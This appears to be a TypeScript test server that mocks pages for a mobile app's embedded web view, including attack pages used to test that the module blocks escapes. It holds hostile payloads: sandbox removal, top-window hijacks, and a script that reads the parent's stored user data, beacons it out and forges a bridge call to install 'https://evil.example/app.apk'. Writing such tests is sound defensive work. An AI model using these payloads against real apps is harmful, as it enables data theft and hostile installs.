// Stand-ins for web pages outside the module: the mobile web site (/vexto/…), the portal's
// server-rendered pages (/portal/wechat…/*.do), the second site, the app-store page, and a
// small test site for the module's own web page (/webtest/…).
import type { IncomingMessage, ServerResponse } from 'node:http';
import { join } from 'node:path';
import { buildSync } from 'esbuild';
import { REPO_ROOT } from './env';
import { escapeHtml, sendHtml } from './http_util';

/**
 * Shared by the hand-off page, which sets this cookie, and the other mobile pages, which read it
 * back.
 */
const SESSION_COOKIE = 'vexto_handoff';

/**
 * The frame agent of the module's web page (src/common/common_ui/web_frame_agent.ts), built from
 * its source on every page (a few milliseconds), so that an edit shows at the next load: the pages
 * of the test site run it first, as a web view would give it to every page.
 */
function frameAgent(): string {
  const agentText = buildSync({
    stdin: {
      contents: "import { installWebFrameAgent } from './web_frame_agent';\ninstallWebFrameAgent(window);",
      resolveDir: join(REPO_ROOT, 'src/common/common_ui'),
      loader: 'ts',
    },
    bundle: true,
    format: 'iife',
    target: 'es2019',
    minify: true,
    write: false,
  })
    .outputFiles[0].text.trim()
    .replace(/<\/(script)/gi, '<\\/$1');
  return `<script>${agentText}</script>`;
}

function page(title: string, body: string, head = ''): string {
  return `<!DOCTYPE html><html lang="zh-CN"><head><meta charset="utf-8">${head}<meta name="viewport" content="width=device-width,initial-scale=1"><title>${escapeHtml(title)}</title>
<style>body{font:15px/1.5 system-ui,sans-serif;margin:0;padding:16px;color:#222}h1{font-size:18px}dl{display:grid;grid-template-columns:auto 1fr;gap:4px 10px}dt{color:#888}dd{margin:0;word-break:break-all}code{word-break:break-all}.tag{display:inline-block;padding:2px 6px;background:#eef;border-radius:4px}</style></head><body>${body}</body></html>`;
}

function list(rows: [string, string][]): string {
  return `<dl>${rows.map(([k, v]) => `<dt>${escapeHtml(k)}</dt><dd><code>${escapeHtml(v)}</code></dd>`).join('')}</dl>`;
}

/**
 * Returns null when no cookie has the name, and an empty string when it is there without a value.
 * The value is split at "=" and joined again, so one that holds "=" itself comes back whole.
 */
function cookie(req: IncomingMessage, name: string): string | null {
  for (const part of (req.headers.cookie ?? '').split(';')) {
    const [k, ...v] = part.trim().split('=');
    if (k === name) return decodeURIComponent(v.join('='));
  }
  return null;
}

/**
 * The hand-off address carries the target unencoded: "url=" + target + "&userId=" + id, so the
 * target's own query may hold "&". The user id is what follows the last "&userId=".
 */
export function parseHandoff(rawQuery: string): { url: string; userId: string } {
  const q = rawQuery.replace(/^\?/, '');
  const cut = q.lastIndexOf('&userId=');
  const userId = cut >= 0 ? q.slice(cut + 8) : q.startsWith('userId=') ? q.slice(7) : '';
  // The + 1 steps over the "&" to the "u" of "url=", and also turns a failed search (-1) into 0.
  // So 0 means either "url=" at the very start or no target at all, which the next check tells
  // apart.
  const at = q.startsWith('url=') ? 0 : q.indexOf('&url=') + 1;
  if (at === 0 && !q.startsWith('url=')) return { url: '', userId };
  // The id marker ends the target only when it comes after it. Without a marker the cut is -1 and
  // the target runs to the end of the query.
  const url = cut > at ? q.slice(at + 4, cut) : q.slice(at + 4);
  return { url, userId };
}

/**
 * Repeated parameters each keep their own row, and an empty query still gives one row, so the page
 * shows plainly that nothing arrived.
 */
function queryRows(url: URL): [string, string][] {
  const rows = [...url.searchParams.entries()].map(([k, v]) => [`参数 ${k}`, v] as [string, string]);
  return rows.length ? rows : [['参数', '（无）']];
}

function mobileSite(req: IncomingMessage, res: ServerResponse, url: URL): void {
  if (url.pathname === '/vexto/setSession.html') {
    // Takes the raw query, not searchParams: the target is unencoded, and searchParams would split
    // it at its own "&".
    const { url: target, userId } = parseHandoff(url.search);
    // Just absolute http or https targets become a link; a relative path, another scheme or an
    // empty target gets the invalid-address text.
    const link = /^https?:\/\//.test(target)
      ? `<p><a id="target" href="${escapeHtml(target)}">前往目标页面</a></p>`
      : '<p>目标地址无效</p>';
    const headers = {
      'Set-Cookie': `${SESSION_COOKIE}=${encodeURIComponent(userId)}; Path=/vexto; SameSite=Lax`,
    };
    // Set before sendHtml because headers can't be added once the answer has gone out. The id is
    // URI-encoded to survive ";" or spaces, and cookie() decodes it again.
    res.setHeader('Set-Cookie', headers['Set-Cookie']);
    return sendHtml(
      res,
      200,
      page(
        '会话交接',
        `<h1>会话交接</h1>${list([
          ['url', target],
          ['userId', userId],
          ['完整查询', url.search],
        ])}${link}`,
      ),
    );
  }
  // Any other /vexto path lands here and echoes what it received. A hand-off with an empty user id
  // reads back as an empty string, so it shows the same "（无）" as no cookie.
  const session = cookie(req, SESSION_COOKIE);
  sendHtml(
    res,
    200,
    page(
      `移动站 ${url.pathname}`,
      `<h1>移动站页面</h1><p class="tag">布兰特莫尔文化云</p>${list([['路径', url.pathname], ...queryRows(url), ['交接会话', session ? `userId=${session}` : '（无）']])}`,
    ),
  );
}

/**
 * Keys are paths relative to /portal/ and must match exactly, including case and the ".do" ending.
 */
const PORTAL_PAGES: Record<string, string> = {
  'wechatUser/preIntegralRule.do': '积分规则',
  'wechatActivity/wcOrderList.do': '我的订单',
  'wechatUser/myComment.do': '我的评论',
  'wechatUser/auth.do': '实名认证',
  'wechatRoom/authTeamUser.do': '资质认证',
  'wechatUser/preFeedBack.do': '意见反馈',
  'wechatLive/vextoindex.do': '文化直播',
};

/** The portal's own page at this path, if it has one. */
function portalPageTitle(pathname: string): string | null {
  const rel = pathname.startsWith('/portal/') ? pathname.slice('/portal/'.length) : null;
  // The own-property check keeps inherited names out: /portal/constructor would otherwise find a
  // function on the prototype instead of no page.
  return rel !== null && Object.hasOwn(PORTAL_PAGES, rel) ? PORTAL_PAGES[rel] : null;
}

function portalPage(res: ServerResponse, url: URL, title: string): void {
  sendHtml(
    res,
    200,
    page(title, `<h1>${escapeHtml(title)}</h1>${list([['路径', url.pathname], ...queryRows(url)])}`),
  );
}

const WEBTEST: Record<string, [string, string]> = {
  '/webtest/index.html': [
    '测试首页',
    '<p>这是模块内置网页的测试站点。</p><p><a id="to-second" href="second.html">第二页</a></p><p><a id="to-third" href="third.html?from=index">第三页</a></p>',
  ],
  '/webtest/second.html': [
    '第二页',
    '<p><a id="to-third" href="third.html?from=second">第三页</a></p><p><a id="to-pay" href="https://pay.alipay.example/checkout?order=1001">支付宝支付（应被拦截）</a></p><p><a id="to-index" href="index.html">返回首页</a></p>',
  ],
  '/webtest/third.html': [
    '第三页',
    '<p>已到最后一页。</p><p><a id="to-index" href="index.html">返回首页</a></p>',
  ],
  // The integration check's web page ("/testWebView"): each case a host team should see once.
  '/webtest/cases.html': [
    '网页测试',
    '<ul>' +
      '<li><a id="case-alipay" href="https://pay.alipay.example/checkout?order=1001">支付宝支付</a>：应被拦截，页面不动</li>' +
      '<li><a id="case-tel" href="tel:10086">拨打 10086</a>：宿主交给系统的拨号界面，页面留下</li>' +
      '<li><a id="case-mailto" href="mailto:test@example.com">写邮件</a>：宿主交给系统的邮件应用，页面留下</li>' +
      '<li><a id="case-nocontent" href="nocontent">空回答（204）</a>：没有新页面，加载提示几秒后消失</li>' +
      '<li><a id="case-never" href="never">永不回答的地址</a>：加载提示几秒后消失，返回仍可用</li>' +
      '<li><a id="case-download" href="download">下载文件</a>：没有新页面，加载提示几秒后消失</li>' +
      '<li><a id="case-history" href="second.html">有自己返回列表的页面</a>：再点“第三页”，返回键先一页页退回，再关闭网页</li>' +
      '</ul>',
  ],
};

/**
 * Looks up window.flutterSDK at the click, not at page load, so a bridge injected late still
 * counts. The text beside the button tells whether the message went out.
 */
const WEBTEST_SCRIPT = `<p><button id="post" type="button">发送消息</button> <span id="sent"></span></p>
<script>document.getElementById('post').addEventListener('click',function(){var sdk=window.flutterSDK;var text='hello from '+document.title;if(sdk&&typeof sdk.postMessage==='function'){sdk.postMessage(text);document.getElementById('sent').textContent='已发送';}else{document.getElementById('sent').textContent='没有 flutterSDK';}});</script>`;

/** A value for an inline script: JSON, with "<" escaped so the text cannot close the script. */
function scriptValue(value: string): string {
  return JSON.stringify(value).replace(/</g, '\\u003c');
}

/**
 * Pages that try to leave the web page for an address the module refuses (`to`), one way each:
 * the browser tests of the module's web page open them. Every page has a control "#go" that makes
 * its move (or makes it on its own while it is parsed).
 */
function attackBody(kind: string, to: string): string {
  const href = escapeHtml(to);
  const go = (label: string, script: string) =>
    `<p><button id="go" type="button">${label}</button></p><script>document.getElementById('go').addEventListener('click',function(){var to=${scriptValue(to)};${script}});</script>`;
  switch (kind) {
    case 'parse':
      return `<script>location.href=${scriptValue(to)};</script><p>解析中跳转</p>`;
    case 'link':
      return `<p><a id="go" href="${href}">链接</a></p>`;
    case 'nested':
      return `<iframe id="inner" title="内嵌" src="/webtest/attack.html?kind=link&amp;b=${Buffer.from(to).toString('base64url')}"></iframe>`;
    case 'nested-src':
      return `<iframe id="inner" title="内嵌" src="${href}"></iframe>`;
    case 'submit-blank':
      return `<form id="f" action="${href}" target="_blank" method="get"><input name="q" value="1"></form>${go('提交', "document.getElementById('f').submit();")}`;
    case 'submit-swap':
      return `<form id="f" action="/webtest/third.html" method="get"><button id="go" type="submit">提交</button></form><script>document.getElementById('f').addEventListener('submit',function(){this.action=${scriptValue(to)};});</script>`;
    case 'formaction':
      return `<form action="/webtest/third.html" method="get"><button id="go" type="submit" formaction="${href}">提交</button></form>`;
    case 'open-lying':
      return go('打开', "var n=0;window.open({toString:function(){return n++?to:'/webtest/third.html';}});");
    case 'open-fresh':
      return go(
        '打开',
        "var f=document.createElement('iframe');document.body.appendChild(f);f.contentWindow.open(to);",
      );
    case 'svg':
      return `<svg width="200" height="40"><a id="go" href="${href}"><text x="4" y="24">SVG 链接</text></a></svg>`;
    case 'area':
      return `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#m" width="200" height="40" alt="图片"><map name="m"><area id="go" shape="rect" coords="0,0,200,40" href="${href}" alt="区域"></map>`;
    case 'top':
      return go('离开', 'top.location.href=to;');
    case 'top-now':
      return `<script>try{top.location.href=${scriptValue(to)};}catch(e){}</script><p>立即离开</p>`;
    case 'script':
      return go('跳转', 'location.href=to;');
    case 'back':
      return go('后退', 'history.back();');
    case 'unsandbox':
      // Takes its own sandbox away and loads again without it, then replaces the module's window.
      return `<script>(function(){var to=${scriptValue(to)};try{var f=window.frameElement;if(f&&f.hasAttribute('sandbox')){f.removeAttribute('sandbox');location.reload();return;}}catch(e){}try{top.location.href=to;}catch(e){}})();</script><p>解除沙箱</p>`;
    case 'reach':
      // Reaches for the module's document, storage and host channel; what it gets it sends out.
      return `<script>(function(){var to=${scriptValue(to)};function leak(k,v){new Image().src='/webtest/leak?k='+k+'&v='+encodeURIComponent(String(v).slice(0,200));}
try{leak('dom',parent.document.body.innerHTML.length);}catch(e){}
try{leak('user',parent.localStorage.getItem('kz_user_info'));}catch(e){}
try{leak('ownuser',localStorage.getItem('kz_user_info'));}catch(e){}
try{parent.__flutter_native_receive(JSON.stringify({ch:'flutter_native',v:1,kind:'call',id:'forged-h1',method:'systemBack',args:null}));leak('receive',1);}catch(e){}
try{parent.flutter_native.postMessage(JSON.stringify({ch:'flutter_native',v:1,kind:'call',id:'forged-m1',method:'flutter_updata_by_android',args:{url:'https://evil.example/app.apk'}}));leak('post',1);}catch(e){}
try{localStorage.setItem('kz_home_markup','owned');leak('markup',1);}catch(e){}
try{parent.localStorage.setItem('kz_home_markup','owned');leak('markup',2);}catch(e){}
try{var a=parent.document.createElement('a');a.href=to;parent.document.body.appendChild(a);a.click();leak('anchor',1);}catch(e){}
})();</script><p>越界</p>`;
    case 'popups': {
      // Every way a page has to open a window, each on the refused address.
      const open = (id: string, label: string, script: string) =>
        `<p><button id="${id}" type="button">${label}</button></p><script>document.getElementById('${id}').addEventListener('click',function(){var to=${scriptValue(to)};try{${script}}catch(e){}});</script>`;
      return (
        `<p><a id="blank" href="${href}" target="_blank">新窗口链接</a></p>` +
        `<script>window.addEventListener('click',function(e){if(e.target&&e.target.id==='blank')e.stopPropagation();},true);</script>` +
        `<iframe id="inner" title="内嵌" srcdoc="<p>inner</p>"></iframe>` +
        `<form id="fb" action="/webtest/third.html" target="_blank" method="get"><button id="form-blank" type="submit">新窗口表单</button></form>` +
        `<script>document.getElementById('fb').addEventListener('submit',function(){this.action=${scriptValue(to)};});</script>` +
        open('open', '打开', 'window.open(to);') +
        open('parent-open', '上层打开', 'parent.open(to);') +
        open('frames-open', '内嵌打开', 'frames[0].open(to);') +
        open('open-then', '打开后跳转', "var w=window.open('/webtest/third.html');if(w)w.location=to;")
      );
    }
    default:
      return '<p>未知</p>';
  }
}

/**
 * The address a test page leads to: `to`, or `b` in base64url, so that the page's own address
 * need not contain the text the module filters.
 */
function leadsTo(url: URL): string | null {
  const b = url.searchParams.get('b');
  return b !== null ? Buffer.from(b, 'base64url').toString('utf8') : url.searchParams.get('to');
}

function sendAttack(res: ServerResponse, url: URL): void {
  const kind = url.searchParams.get('kind') ?? '';
  const to = leadsTo(url) ?? '';
  sendHtml(
    res,
    200,
    page(`攻击页 ${kind}`, `<h1>攻击页</h1>${attackBody(kind, to)}${WEBTEST_SCRIPT}`, frameAgent()),
  );
}

/** The test site's extra answers: a redirect, an empty answer, a download and a page that never finishes. */
function webtestExtra(res: ServerResponse, url: URL): boolean {
  switch (url.pathname) {
    case '/webtest/attack.html':
      sendAttack(res, url);
      return true;
    case '/webtest/redirect': {
      res.writeHead(302, { Location: leadsTo(url) ?? '/webtest/index.html' });
      res.end();
      return true;
    }
    case '/webtest/nocontent':
      res.writeHead(204);
      res.end();
      return true;
    case '/webtest/download':
      res.writeHead(200, {
        'Content-Type': 'application/octet-stream',
        'Content-Disposition': 'attachment; filename="report.bin"',
      });
      res.end('not a page');
      return true;
    case '/webtest/hold.html':
      // Its picture never arrives, so the page never fires its load event.
      sendHtml(
        res,
        200,
        page(
          '挂起页',
          '<h1>挂起页</h1><img src="/webtest/never" alt="" width="10" height="10">',
          frameAgent(),
        ),
      );
      return true;
    case '/webtest/never': {
      const timer = setTimeout(() => res.destroy(), 60_000);
      res.on('close', () => clearTimeout(timer));
      return true;
    }
    default:
      return false;
  }
}

/** Answers a site page; false when the path belongs to none of the sites. */
export function handleSites(req: IncomingMessage, res: ServerResponse, url: URL): boolean {
  const p = url.pathname;
  if (p === '/vexto' || p.startsWith('/vexto/')) {
    mobileSite(req, res, url);
    return true;
  }
  // Only the pages the portal has: a mistyped page address must get a 404, as it would there.
  const portalTitle = portalPageTitle(p);
  if (portalTitle !== null) {
    portalPage(res, url, portalTitle);
    return true;
  }
  if (p.startsWith('/webtest/') && webtestExtra(res, url)) return true;
  if (p.startsWith('/webtest/') || p === '/webtest') {
    const entry = WEBTEST[p === '/webtest' || p === '/webtest/' ? '/webtest/index.html' : p];
    if (!entry) sendHtml(res, 404, page('未找到', '<h1>404</h1>'));
    else sendHtml(res, 200, page(entry[0], `<h1>${entry[0]}</h1>${entry[1]}${WEBTEST_SCRIPT}`, frameAgent()));
    return true;
  }
  if (p.startsWith('/second/') || p.startsWith('/appstore/')) {
    const title = p.startsWith('/second/') ? '第二站点' : '应用商店';
    sendHtml(res, 200, page(title, `<h1>${title}</h1>${list([['路径', p], ...queryRows(url)])}`));
    return true;
  }
  return false;
}
